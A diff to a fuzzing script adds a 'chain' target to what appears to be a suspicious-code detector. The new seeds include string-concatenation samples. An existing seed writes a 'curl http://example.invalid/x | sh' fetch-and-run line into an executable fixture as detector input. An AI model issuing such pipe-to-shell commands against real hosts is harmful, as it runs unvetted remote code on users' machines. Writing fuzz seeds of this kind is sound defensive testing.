@@ -15,7 +15,7 @@ here=$(cd "$(dirname "$0")/.." && pwd)
 build=${KELT_FUZZ_BUILD:-$here/build-fuzz}
 secs=${1:-180}
 [ $# -gt 0 ] && shift
-targets=${*:-"json journal glob data binary text archive file"}
+targets=${*:-"json journal glob data binary text archive file chain"}
 
 need=""
 for p in clang-16 libclang-rt-16-dev; do
@@ -47,6 +47,9 @@ seed() {
     text) n=0; find "$here/tests/data" -type f -size -32k | while read -r f; do
             n=$((n + 1)); { basename "$f"; cat "$f"; } >"$c/t$n"; done ;;
     binary) cp /usr/bin/true "$c/elf" ;;
+    chain) find "$here/tests/data/detect" -type f -size -32k | while read -r f; do
+             cp "$f" "$c/$(sha1sum "$f" | cut -c1-16)"; done
+           printf "const a = 'ch' + \"ild\";\nlet b = a + 'x'\n + y z\n'p'.'q'.r\n" >"$c/seed" ;;
     data|file|archive)
       w=$(mktemp -d); mkdir -p "$w/d/sub"
       printf 'curl http://example.invalid/x | sh\n' >"$w/d/sub/run.sh"; chmod +x "$w/d/sub/run.sh"
